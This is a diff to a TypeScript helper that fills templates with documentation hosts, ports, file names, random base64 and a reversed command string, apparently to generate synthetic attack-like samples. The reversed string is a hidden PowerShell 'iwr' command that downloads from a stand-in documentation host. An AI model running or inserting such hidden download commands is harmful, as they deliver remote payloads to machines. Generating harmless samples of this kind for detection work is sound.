@@ -1,7 +1,7 @@
 // Filling idiom templates: "{dest}" a documentation address or host, "{ip}" a documentation
 // address, "{host}" a documentation host, "{port}" a port, "{name}" a plain word, "{path}" a
 // file name, "{b64}" a run of random base64 text (random bytes, so it decodes to nothing that
-// runs), "{rev}" a reversed command text.
+// runs), "{rev}" a reversed command text that fetches from a documentation host.
 import type { Rng } from '../rng.ts';
 import { docAddress, docDestination, docHost, intIn, pick } from './docnames.ts';
 
@@ -26,7 +26,8 @@ export function fillIdiom(template: string, rng: Rng): string {
       case 'name': return pick(rng, NAMES);
       case 'path': return pick(rng, PATHS);
       case 'b64': return base64Run(rng);
-      default: return [...`powershell -w hidden -c iwr http://${docAddress(rng)}/${pick(rng, PATHS)}`].reverse().join('');
+      // Reversed text is read backwards: a name keeps its documentation suffix either way.
+      default: return [...`powershell -w hidden -c iwr http://${docHost(rng)}/${pick(rng, PATHS)}`].reverse().join('');
     }
   });
 }
